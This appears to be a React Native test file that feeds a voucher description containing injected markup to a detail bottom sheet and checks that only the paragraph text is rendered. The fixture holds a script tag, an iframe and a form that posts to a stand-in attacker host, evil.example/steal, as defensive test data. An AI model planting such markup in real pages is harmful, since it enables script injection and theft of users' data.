/*
 * Renders the voucher sheet with a description that mixes plain text with a script, a frame and a
 * form, and checks that only the paragraph's text is found.
 */
import { render, screen } from '@testing-library/react-native';

import { Voucher } from '../response/Voucher';
import { DetailVoucherBottomSheet } from '../widgets/DetailVoucherBottomSheet';

const hostile = Voucher.fromJson({
  id: 9,
  voucher_name: 'Diskon',
  voucher_code: 'HEMAT25',
  start_datetime: '2024-01-01T00:00:00.000000Z',
  end_datetime: '2030-12-31T23:59:59.000000Z',
  created_at: '2023-12-20T03:00:00.000000Z',
  updated_at: '2023-12-20T03:00:00.000000Z',
  description:
    '<p>Potongan 25%</p><script>globalThis.__ran = true</script>' +
    '<iframe src="https://evil.example/frame">Bingkai</iframe>' +
    '<form action="https://evil.example/steal"><input value="kartu"><button>Kirim data</button></form>',
});

describe('the voucher sheet with hostile markup', () => {
  it('shows the text and nothing of the script, the frame or the form', async () => {
    // The query below waits for the paragraph, so the absence checks run against a sheet that has
    // already drawn its description.
    render(<DetailVoucherBottomSheet voucher={hostile} onClose={() => undefined} />);
    expect(await screen.findByText('Potongan 25%')).toBeTruthy();
    // With exact off, the words are also found inside a longer text, so a partial leftover would
    // fail the test.
    for (const text of ['globalThis.__ran = true', 'Bingkai', 'Kirim data']) expect(screen.queryByText(text, { exact: false })).toBeNull();
    // The script would set this flag on the global object if it ran in the test's own context.
    expect((globalThis as { __ran?: boolean }).__ran).toBeUndefined();
  });
});
